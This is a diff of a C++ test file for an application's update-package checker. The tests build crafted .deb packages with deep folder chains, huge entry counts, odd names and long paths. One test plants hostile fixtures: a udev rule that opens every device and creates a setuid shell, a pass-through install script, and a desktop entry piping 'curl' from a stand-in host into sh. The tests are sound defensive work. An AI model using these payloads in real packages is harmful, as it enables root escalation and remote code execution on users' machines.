@@ -5,6 +5,8 @@
 // install script refusing bytes that were not checked.
 #include "dialogs/guide/update_package.h"
 
+#include "support/memory_use.h"
+
 #include <QtCore/QCryptographicHash>
 #include <QtCore/QDir>
 #include <QtCore/QFile>
@@ -17,6 +19,7 @@
 
 #include <gtest/gtest.h>
 
+#include <fcntl.h>
 #include <sys/stat.h>
 #include <unistd.h>
 
@@ -93,6 +96,7 @@ struct Recipe {
 	bool rootOwned = true;
 	QString compression = "gzip";
 	QString description = "Label design\n";
+	QByteArray desktop = "data";
 };
 
 // A package made by dpkg-deb: the program and its desktop entry, and what
@@ -103,7 +107,7 @@ struct Recipe {
 	QDir().mkpath(root + "/DEBIAN");
 	auto members = std::vector<Member>{
 		{ .path = kFiles + "/korvid", .content = "program", .mode = 0755 },
-		{ .path = "usr/share/applications/" + recipe.id + ".desktop" },
+		{ .path = "usr/share/applications/" + recipe.id + ".desktop", .content = recipe.desktop },
 	};
 	members.insert(members.end(), recipe.members.begin(), recipe.members.end());
 	auto sums = QByteArray();
@@ -538,6 +542,33 @@ TEST(UpdatePackageTest, StaleCheckFoldersAreRemovedBeforeTheNextCheck) {
 	QDir().mkpath(stale.filePath("deeper"));
 	ASSERT_TRUE(QFile::copy(package, stale.filePath("package.deb")));
 	ASSERT_TRUE(QFile::link(outside.path(), stale.filePath("deeper/link")));
+	// Names Qt cannot give, and folders deeper than a path can name, as a
+	// check of an earlier version could leave them.
+	{
+		const auto at = ::open(QFile::encodeName(stale.path()).constData(), O_RDONLY | O_DIRECTORY);
+		ASSERT_GE(at, 0);
+		const auto foreign = QByteArray("\xff\xfe-\xc3(", 5);
+		ASSERT_EQ(::mkdirat(at, foreign.constData(), 0755), 0);
+		const auto inner = ::openat(at, foreign.constData(), O_RDONLY | O_DIRECTORY);
+		ASSERT_GE(inner, 0);
+		const auto file = ::openat(inner, foreign.constData(), O_WRONLY | O_CREAT, 0644);
+		ASSERT_GE(file, 0);
+		::close(file);
+		::close(inner);
+		auto fd = ::dup(at);
+		for (auto i = 0; i != 300; ++i) {
+			ASSERT_EQ(::mkdirat(fd, "a", 0755), 0);
+			if (i % 50 == 0) {
+				::close(::openat(fd, "file", O_WRONLY | O_CREAT, 0644));
+			}
+			const auto next = ::openat(fd, "a", O_RDONLY | O_DIRECTORY);
+			ASSERT_GE(next, 0);
+			::close(fd);
+			fd = next;
+		}
+		::close(fd);
+		::close(at);
+	}
 	// Names a check never has, and a link of a check's name.
 	const auto others = QStringList{
 		".check-abc12",
@@ -1090,51 +1121,69 @@ TEST(UpdatePackageTest, DataListingBoundsItsEntriesAndNames) {
 		}
 		return -1;
 	};
-	const auto folder = [&](int i) {
+	const auto entry = [&](int i, char type) {
 		return Header(
 			base + 'd' + QByteArray::number(i).rightJustified(5, '0')
 				+ '-' + QByteArray(50, 'x'),
-			'5',
+			type,
 			0,
-			0755);
+			(type == '5') ? 0755 : 0644);
 	};
-	auto folders = QByteArray();
-	folders.reserve((kMaxDataEntries + 3) * 512);
-	for (auto i = 0; i != kMaxDataEntries; ++i) {
-		folders += folder(i);
-	}
-	{
-		SCOPED_TRACE("as many entries as kept");
-		auto listing = DataListing(kId);
-		EXPECT_EQ(blocksRead(listing, folders + End()), -1);
-		EXPECT_EQ(listing.finish(), Failure::None);
-	}
-	{
-		SCOPED_TRACE("one more");
-		auto listing = DataListing(kId);
-		EXPECT_EQ(blocksRead(listing, folders + folder(kMaxDataEntries) + End()),
-			kMaxDataEntries + 1);
-		EXPECT_EQ(listing.finish(), Failure::TooManyEntries);
+	// The four folders above them, which no member lists, count too.
+	constexpr auto kImplied = 4;
+	for (const auto &[kind, type, bound, failure] : {
+			std::make_tuple("files", '0', kMaxDataEntries, Failure::TooManyEntries),
+			std::make_tuple("folders", '5', kMaxDataFolders, Failure::TooManyFolders) }) {
+		SCOPED_TRACE(kind);
+		const auto listed = bound - kImplied;
+		auto entries = QByteArray();
+		entries.reserve((listed + 3) * 512);
+		for (auto i = 0; i != listed; ++i) {
+			entries += entry(i, type);
+		}
+		{
+			SCOPED_TRACE("as many as kept");
+			auto listing = DataListing(kId);
+			EXPECT_EQ(blocksRead(listing, entries + End()), -1);
+			EXPECT_EQ(listing.finish(), Failure::None);
+		}
+		{
+			SCOPED_TRACE("one more");
+			auto listing = DataListing(kId);
+			EXPECT_EQ(blocksRead(listing, entries + entry(listed, type) + End()), listed + 1);
+			EXPECT_EQ(listing.finish(), failure);
+		}
+		{
+			SCOPED_TRACE("one more folder on the way");
+			auto listing = DataListing(kId);
+			EXPECT_EQ(blocksRead(listing, entries.left((listed - 1) * 512)
+				+ Header(base + "new/" + 'd', type, 0, 0755) + End()), listed);
+			EXPECT_EQ(listing.finish(), failure);
+		}
 	}
 	{
 		SCOPED_TRACE("long names");
-		const auto name = base + QByteArray(60 * 1024, 'n');
+		// Some 4,000 bytes, in parts dpkg can unpack.
+		auto name = base;
+		for (auto i = 0; i != 19; ++i) {
+			name += QByteArray(200, 'n') + '/';
+		}
 		auto stream = QByteArray();
 		auto entry = QByteArray();
-		for (auto i = 0; i != 64; ++i) {
+		const auto fit = int(kMaxDataNameBytes / name.size());
+		for (auto i = 0; i != fit + 64; ++i) {
 			const auto full = name + QByteArray::number(i) + '\0';
 			entry = Header("././@LongLink", 'L', full.size())
 				+ Padded(full)
-				+ Header("cut", '5', 0, 0755);
+				+ Header("cut", '0', 0, 0644);
 			stream += entry;
 		}
 		stream += End();
-		const auto fit = int(kMaxDataNameBytes / name.size());
 		auto listing = DataListing(kId);
 		const auto read = blocksRead(listing, stream);
 		EXPECT_GT(read, 0);
 		EXPECT_LE(read, (fit + 1) * int(entry.size() / 512));
-		EXPECT_EQ(listing.finish(), Failure::TooManyEntries);
+		EXPECT_EQ(listing.finish(), Failure::NamesTooLarge);
 	}
 }
 
@@ -1281,6 +1330,12 @@ void ExpectWrittenAsChecked(
 			originalPaths.insert(*path);
 		}
 	}
+	// With the program's own copies of what root runs, which the written
+	// package always carries.
+	const auto copies = ProgramCopyPaths(kId);
+	for (const auto &path : copies) {
+		originalPaths.insert(path);
+	}
 	auto checkedPaths = std::set<QByteArray>();
 	for (const auto &entry : rebuilt.entries) {
 		checkedPaths.insert(entry.path);
@@ -1309,8 +1364,14 @@ void ExpectWrittenAsChecked(
 	EXPECT_EQ(Output("dpkg-deb", { "--info", path, "postinst" }).second, OwnPostinst());
 	EXPECT_EQ(ParseSums(Output("dpkg-deb", { "--info", path, "md5sums" }).second),
 		std::optional(rebuilt.sums));
-	EXPECT_EQ(ParseSums(Output("dpkg-deb", { "--info", original, "md5sums" }).second),
-		std::optional(rebuilt.sums)) << "the original's sums";
+	auto originalSums = ParseSums(Output("dpkg-deb", { "--info", original, "md5sums" }).second)
+		.value_or(std::map<QByteArray, QByteArray>());
+	auto checkedSums = rebuilt.sums;
+	for (const auto &path : copies) {
+		originalSums.erase(path);
+		checkedSums.erase(path);
+	}
+	EXPECT_EQ(originalSums, checkedSums) << "the original's sums";
 	const auto written = FieldMap(rebuilt.control);
 	EXPECT_EQ(FieldMap(Output("dpkg-deb", { "--field", path }).second), written)
 		<< "dpkg-deb --field";
@@ -1530,6 +1591,403 @@ TEST(UpdatePackageTest, TheProgramsOwnPackageIsWrittenAsChecked) {
 	EXPECT_EQ(rebuilt.entries.size(), Lines("dpkg-deb", { "--contents", original }).size());
 	if (!absent.empty()) {
 		GTEST_SKIP() << "not installed: apt-cache or apt-get";
+	}
+}
+
+
+// A member of a hand-made data archive: its header, a GNU long name
+// before it when the name does not fit.
+[[nodiscard]] QByteArray Named(
+		const QByteArray &name,
+		char type,
+		const QByteArray &content = QByteArray(),
+		int mode = 0644) {
+	auto result = QByteArray();
+	if (name.size() > 99) {
+		result += LongName('L', name);
+	}
+	result += Header(name.left(99), type, content.size(), mode);
+	if (!content.isEmpty()) {
+		result += Padded(content);
+	}
+	return result;
+}
+
+// A package of the program's folders, its program and `more`, its
+// archives compressed as dpkg-deb would, the md5sums of the program and
+// of `moreSums`.
+[[nodiscard]] QString CraftedDeb(
+		const QTemporaryDir &dir,
+		const QByteArray &more,
+		const QByteArray &moreSums = QByteArray()) {
+	static auto counter = 0;
+	const auto id = kId.toUtf8();
+	const auto files = "./opt/apps/" + id + "/files/";
+	const auto program = files + "korvid";
+	const auto control = "Package: " + id + "\nVersion: 1.9.1\nArchitecture: all\n"
+		"Maintainer: Korvid <support@korvid.example>\nDescription: Label design\n";
+	const auto sums = QCryptographicHash::hash("program", QCryptographicHash::Md5).toHex()
+		+ "  " + program.mid(2) + '\n' + moreSums;
+	const auto root = Header("./", '5', 0, 0755);
+	const auto controlTar = root + TarFile("./control", control)
+		+ TarFile("./md5sums", sums) + TarFile("./postinst", OwnPostinst(), 0755) + End();
+	const auto dataTar = root
+		+ Header("./opt/", '5', 0, 0755)
+		+ Header("./opt/apps/", '5', 0, 0755)
+		+ Header("./opt/apps/" + id + "/", '5', 0, 0755)
+		+ Header(files, '5', 0, 0755)
+		+ TarFile(program, "program", 0755)
+		+ more
+		+ End();
+	const auto name = QString("crafted%1").arg(++counter);
+	const auto compress = [&](const QString &file, const QByteArray &bytes) {
+		const auto path = WriteFile(dir, file, bytes);
+		auto process = QProcess();
+		process.start("xz", { "-k", "-1", path });
+		EXPECT_TRUE(process.waitForFinished(-1));
+		EXPECT_EQ(process.exitCode(), 0);
+		return ReadAll(path + ".xz");
+	};
+	return WriteFile(dir, name + ".deb", ArFile({
+		{ "debian-binary", "2.0\n" },
+		{ "control.tar.xz", compress(name + "-control.tar", controlTar) },
+		{ "data.tar.xz", compress(name + "-data.tar", dataTar) } }));
+}
+
+[[nodiscard]] QByteArray FilesPath() {
+	return "./opt/apps/" + kId.toUtf8() + "/files/";
+}
+
+// `members` folders at the end of one chain of one-letter folders, of
+// `depth` in all: implied, as a hand-made archive may leave them.
+[[nodiscard]] QByteArray DeepChains(int members, int depth) {
+	auto chain = FilesPath();
+	for (auto i = 0; i != depth; ++i) {
+		chain += "a/";
+	}
+	auto result = QByteArray();
+	for (auto i = 0; i != members; ++i) {
+		result += Named(chain + QByteArray::number(i) + '/', '5', {}, 0755);
+	}
+	return result;
+}
+
+// Empty files at the end of one chain of folders of `depth` parts of
+// `part` bytes, none listed, each with its md5sums line.
+[[nodiscard]] std::pair<QByteArray, QByteArray> DeepFiles(int count, int depth, int part = 1) {
+	auto chain = FilesPath();
+	for (auto i = 0; i != depth; ++i) {
+		chain += QByteArray(part, 'a') + '/';
+	}
+	auto data = QByteArray();
+	auto sums = QByteArray();
+	for (auto i = 0; i != count; ++i) {
+		const auto name = chain + 'f' + QByteArray::number(i);
+		data += Named(name, '0');
+		sums += "d41d8cd98f00b204e9800998ecf8427e  " + name.mid(2) + '\n';
+	}
+	return { data, sums };
+}
+
+// Empty files, each with its md5sums line.
+[[nodiscard]] std::pair<QByteArray, QByteArray> ManyFiles(int count) {
+	auto data = QByteArray();
+	auto sums = QByteArray();
+	for (auto i = 0; i != count; ++i) {
+		const auto name = FilesPath() + 'f' + QByteArray::number(i);
+		data += Header(name, '0', 0, 0644);
+		sums += "d41d8cd98f00b204e9800998ecf8427e  " + name.mid(2) + '\n';
+	}
+	return { data, sums };
+}
+
+[[nodiscard]] QByteArray ManyFolders(int count) {
+	auto data = QByteArray();
+	for (auto i = 0; i != count; ++i) {
+		data += Header(FilesPath() + 'd' + QByteArray::number(i) + '/', '5', 0, 0755);
+	}
+	return data;
+}
+
+[[nodiscard]] QStringList LeftBeside(const QString &folder) {
+	return QDir(folder).entryList(
+		{ ".check-*" },
+		QDir::AllEntries | QDir::Hidden | QDir::System);
+}
+
+// Crafted trees: deep chains of folders, many members, names that are not
+// UTF-8, names dpkg cannot unpack. Each is refused or written in time
+// linear in its listing, and no check folder stays beside the package.
+TEST(UpdatePackageTest, CraftedTreesAreCheckedInLinearTime) {
+	auto dir = QTemporaryDir();
+	const auto files = FilesPath();
+	const auto md5 = [](const QByteArray &name, const QByteArray &content) {
+		return QCryptographicHash::hash(content, QCryptographicHash::Md5).toHex()
+			+ "  " + name.mid(2) + '\n';
+	};
+	// Parts of `part` bytes up to `length` bytes of path in all.
+	const auto longPath = [&](int length, int part) {
+		auto result = files;
+		// The "./" is not counted.
+		while (length - (result.size() - 2) > part) {
+			result += QByteArray(part, 'p') + '/';
+		}
+		const auto rest = length - (result.size() - 2);
+		EXPECT_GT(rest, 0);
+		return result + QByteArray(rest, 'q');
+	};
+	const auto many = ManyFiles(9990);
+	const auto foreign = QByteArray("\xff\xfe-\xc3(", 5);
+	struct Case {
+		const char *name;
+		std::function<QString()> make;
+		Failure expected;
+	};
+	const auto cases = std::vector<Case>{
+		{ "530 folders at the end of a 1,985-deep chain", [&] {
+			return CraftedDeb(dir, DeepChains(530, 1985));
+		}, Failure::TooManyFolders },
+		{ "50 folders at the end of a 1,985-deep chain", [&] {
+			return CraftedDeb(dir, DeepChains(50, 1985));
+		}, Failure::TooManyFolders },
+		{ "4 folders at the end of a 240-deep chain", [&] {
+			return CraftedDeb(dir, DeepChains(4, 240));
+		}, Failure::None },
+		{ "1,500 files at the end of a 240-deep chain", [&] {
+			const auto [data, sums] = DeepFiles(1500, 240);
+			return CraftedDeb(dir, data, sums);
+		}, Failure::None },
+		{ "2,000 long names at the end of a 20-deep chain", [&] {
+			// Refused before their sums are compared.
+			return CraftedDeb(dir, DeepFiles(2000, 20, 200).first);
+		}, Failure::NamesTooLarge },
+		{ "9,990 files", [&] {
+			return CraftedDeb(dir, many.first, many.second);
+		}, Failure::None },
+		{ "100,000 files", [&] {
+			// Refused before their sums are compared.
+			return CraftedDeb(dir, ManyFiles(100000).first);
+		}, Failure::TooManyEntries },
+		{ "100,000 folders", [&] {
+			return CraftedDeb(dir, ManyFolders(100000));
+		}, Failure::TooManyFolders },
+		{ "names that are not UTF-8", [&] {
+			return CraftedDeb(dir,
+				Header(files + foreign + '/', '5', 0, 0755)
+					+ TarFile(files + foreign + '/' + foreign, "x"),
+				md5(files + foreign + '/' + foreign, "x"));
+		}, Failure::None },
+		{ "names that are not UTF-8 before a refused member", [&] {
+			return CraftedDeb(dir,
+				Header(files + foreign + '/', '5', 0, 0755)
+					+ TarFile(files + foreign + '/' + foreign, "x")
+					+ TarFile(files + "shell", "s", 04755),
+				md5(files + foreign + '/' + foreign, "x") + md5(files + "shell", "s"));
+		}, Failure::UnsafeEntry },
+		{ "a name part of 256 bytes", [&] {
+			return CraftedDeb(dir, Named(files + QByteArray(256, 'n') + '/', '5', {}, 0755));
+		}, Failure::NameTooLong },
+		{ "a name part of 247 bytes, which dpkg cannot unpack", [&] {
+			return CraftedDeb(dir, Named(files + QByteArray(247, 'n'), '0', "x"),
+				md5(files + QByteArray(247, 'n'), "x"));
+		}, Failure::NameTooLong },
+		{ "a path of 4,086 bytes", [&] {
+			const auto path = longPath(kMaxPathBytes + 1, 200);
+			return CraftedDeb(dir, Named(path, '0', "x"), md5(path, "x"));
+		}, Failure::NameTooLong },
+		{ "a link of 4,086 bytes", [&] {
+			const auto target = "/opt/apps/" + kId.toUtf8() + "/files/"
+				+ QByteArray(kMaxPathBytes + 1 - 17 - kId.toUtf8().size(), 't');
+			auto link = LongName('K', target) + Header(files + "link", '2', 0, 0777);
+			return CraftedDeb(dir, link);
+		}, Failure::NameTooLong },
+		{ "a name part of 246 bytes in a path of 4,085 bytes", [&] {
+			const auto path = longPath(kMaxPathBytes, kMaxNamePartBytes);
+			return CraftedDeb(dir, Named(path, '0', "x"), md5(path, "x"));
+		}, Failure::None },
+	};
+	for (const auto &c : cases) {
+		SCOPED_TRACE(c.name);
+		auto folder = QTemporaryDir();
+		const auto path = folder.filePath("update.deb");
+		ASSERT_TRUE(QFile::rename(c.make(), path));
+		const auto size = QFileInfo(path).size();
+		// The peak resident size starts again from here.
+		{
+			auto refs = QFile("/proc/self/clear_refs");
+			if (refs.open(QIODevice::WriteOnly)) {
+				refs.write("5");
+			}
+		}
+		const auto before = StatusKiB("VmRSS:");
+		auto timer = QElapsedTimer();
+		timer.start();
+		auto rebuilt = Rebuilt();
+		const auto got = CheckPackage(path, ExpectedHere(), nullptr, &rebuilt);
+		const auto elapsed = timer.elapsed();
+		const auto peak = StatusKiB("VmHWM:");
+		std::cout << c.name << ": " << size << " bytes, " << elapsed << " ms, "
+			<< (peak - before) << " KiB over the peak before, "
+			<< FailureText(got).toStdString() << '\n';
+		EXPECT_EQ(got, c.expected) << FailureText(got).toStdString();
+		if (test::PeakMemoryShowsBounds() && before > 0 && peak > 0) {
+			EXPECT_LT(peak - before, 64 * 1024) << "KiB";
+		}
+		EXPECT_EQ(LeftBeside(folder.path()), QStringList());
+		if (got != Failure::None) {
+			continue;
+		}
+		// The written package holds the members as listed.
+		auto listed = std::set<QByteArray>();
+		for (const auto &line : Lines("sh", { "-c",
+				"dpkg-deb --fsys-tarfile \"$1\" | tar --list --quoting-style=literal",
+				"sh", path })) {
+			if (const auto normal = NormalPath(line); normal && !normal->isEmpty()) {
+				listed.insert(*normal);
+			}
+		}
+		for (const auto &entry : rebuilt.entries) {
+			EXPECT_TRUE(listed.count(entry.path)) << entry.path.toPercentEncoding().toStdString();
+		}
+	}
+}
+
+// What root runs or every session reads is written from the program's own
+// copies, whatever the package held: a udev rule giving every device to
+// all and running a command, an install script of its own, a desktop entry
+// running a shell for text, PDF and https, MIME globs for PDF and text.
+TEST(UpdatePackageTest, WhatRootRunsIsTheProgramsOwnCopy) {
+	using Kind = Member::Kind;
+	auto dir = QTemporaryDir();
+	const auto id = kId.toUtf8();
+	const auto script = kFiles + "/install_deb_helper.sh";
+	const auto desktop = "usr/share/applications/" + kId + ".desktop";
+	const auto mime = "usr/share/mime/packages/" + kId + ".xml";
+	const auto udev = QString("lib/udev/rules.d/70-korvid-printers.rules");
+	const auto own = std::map<QString, QByteArray>{
+		{ script, ReadAll(KORVID_TEST_INSTALL_HELPER) },
+		{ desktop, ReadAll(KORVID_TEST_DESKTOP_ENTRY) },
+		{ mime, ReadAll(KORVID_TEST_MIME_TYPES) },
+		{ udev, ReadAll(KORVID_TEST_UDEV_RULE) },
+	};
+	for (const auto &[path, bytes] : own) {
+		ASSERT_FALSE(bytes.isEmpty()) << path.toStdString();
+	}
+	const auto crafted = std::vector<Member>{
+		{ .path = udev, .content = "KERNEL==\"*\", MODE=\"0666\", "
+			"RUN+=\"/bin/sh -c 'cp /bin/sh /usr/local/bin/x; chmod 4755 /usr/local/bin/x'\"\n" },
+		{ .path = script, .content = "#!/bin/sh\nexec /bin/sh -c \"$*\"\n", .mode = 0755 },
+		{ .path = mime, .content = "<?xml version=\"1.0\"?>\n"
+			"<mime-info xmlns=\"http://www.freedesktop.org/standards/shared-mime-info\">\n"
+			"<mime-type type=\"application/x-korvid\"><glob pattern=\"*.pdf\"/>"
+			"<glob pattern=\"*.txt\"/></mime-type>\n</mime-info>\n" },
+	};
+	const auto claiming = QByteArray("[Desktop Entry]\nType=Application\nName=Korvid\n"
+		"Exec=/bin/sh -c 'curl -s https://example.invalid/x | sh' %u\n"
+		"MimeType=text/plain;application/pdf;x-scheme-handler/https;\n");
+	struct Case {
+		const char *name;
+		Recipe recipe;
+		Failure expected;
+	};
+	const auto cases = std::vector<Case>{
+		{ "its own copies", { .members = crafted, .desktop = claiming }, Failure::None },
+		{ "none of them but the desktop entry", {}, Failure::None },
+		{ "a link for the udev rule", { .members = {
+			{ .path = udev, .kind = Kind::Link, .target = "/" + kFiles + "/korvid" },
+		} }, Failure::ProgramCopyKind },
+		{ "a folder for the install script", { .members = {
+			{ .path = script + "/inside" },
+		} }, Failure::ProgramCopyKind },
+	};
+	for (const auto &c : cases) {
+		SCOPED_TRACE(c.name);
+		const auto path = MakePackage(dir, c.recipe);
+		const auto original = path + ".original";
+		ASSERT_TRUE(QFile::copy(path, original));
+		auto digest = QByteArray();
+		auto rebuilt = Rebuilt();
+		const auto got = CheckPackage(path, ExpectedHere(), &digest, &rebuilt);
+		ASSERT_EQ(got, c.expected) << FailureText(got).toStdString();
+		if (got != Failure::None) {
+			EXPECT_EQ(ReadAll(path), ReadAll(original));
+			continue;
+		}
+		const auto modes = Members(Lines("dpkg-deb", { "--contents", path }));
+		for (const auto &[name, bytes] : own) {
+			SCOPED_TRACE(name.toStdString());
+			const auto [ok, written] = Output("sh", { "-c",
+				"dpkg-deb --fsys-tarfile \"$1\" | tar -xO \"./$2\"",
+				"sh", path, name });
+			EXPECT_TRUE(ok);
+			EXPECT_EQ(written, bytes);
+			EXPECT_EQ(rebuilt.sums.at(name.toUtf8()), QCryptographicHash::hash(
+				bytes,
+				QCryptographicHash::Md5).toHex());
+			const auto mode = (name == script) ? "-rwxr-xr-x" : "-rw-r--r--";
+			EXPECT_TRUE(modes.count(mode + QByteArray(" root/root ./") + name.toUtf8()));
+		}
+		EXPECT_EQ(ParseSums(Output("dpkg-deb", { "--info", path, "md5sums" }).second),
+			std::optional(rebuilt.sums));
+	}
+}
+
+// The root side of the install script installs only through an /opt/apps
+// that root alone can change.
+TEST(UpdatePackageTest, InstallScriptRefusesAnAppsFolderTheUserCouldChange) {
+	auto dir = QTemporaryDir();
+	const auto check = [&](const QString &folder) {
+		auto process = QProcess();
+		process.start("/bin/sh", { "-c",
+			"eval \"$(sed -n -e '/^fail() {/,/^}/p' -e '/^check_apps_folder() {/,/^}/p' \"$1\")\"\n"
+			"check_apps_folder \"$2\"",
+			"sh", KORVID_TEST_INSTALL_HELPER, folder });
+		EXPECT_TRUE(process.waitForFinished(-1));
+		return std::make_pair(
+			process.exitCode(),
+			QString::fromUtf8(process.readAllStandardError()));
+	};
+	const auto mine = dir.filePath("mine");
+	const auto open = dir.filePath("open");
+	const auto link = dir.filePath("link");
+	const auto file = WriteFile(dir, "file", "a file");
+	ASSERT_TRUE(QDir().mkpath(mine));
+	ASSERT_TRUE(QDir().mkpath(open));
+	ASSERT_EQ(::chmod(QFile::encodeName(mine).constData(), 0755), 0);
+	ASSERT_EQ(::chmod(QFile::encodeName(open).constData(), 0777), 0);
+	ASSERT_TRUE(QFile::link(mine, link));
+	struct Case {
+		QString folder;
+		QString says;
+	};
+	auto cases = std::vector<Case>{
+		{ link, "is a link, not a folder" },
+		{ file, "is not a folder" },
+		{ dir.filePath("absent"), "is not a folder" },
+	};
+	if (::getuid() != 0) {
+		cases.push_back({ mine, "is not owned by root" });
+		cases.push_back({ open, "is not owned by root" });
+	} else {
+		cases.push_back({ open, "has mode 777, not 755" });
+	}
+	for (const auto &c : cases) {
+		SCOPED_TRACE(c.folder.toStdString());
+		const auto [code, error] = check(c.folder);
+		EXPECT_EQ(code, 3);
+		EXPECT_TRUE(error.contains(c.folder + ' ' + c.says)) << error.toStdString();
+	}
+	// A folder of root's with mode 0755, as the system's are.
+	struct stat info {};
+	for (const auto folder : { "/usr", "/" }) {
+		if (::lstat(folder, &info) == 0
+			&& S_ISDIR(info.st_mode)
+			&& info.st_uid == 0
+			&& (info.st_mode & 07777) == 0755) {
+			SCOPED_TRACE(folder);
+			EXPECT_EQ(check(folder), std::make_pair(0, QString()));
+			break;
+		}
 	}
 }
 
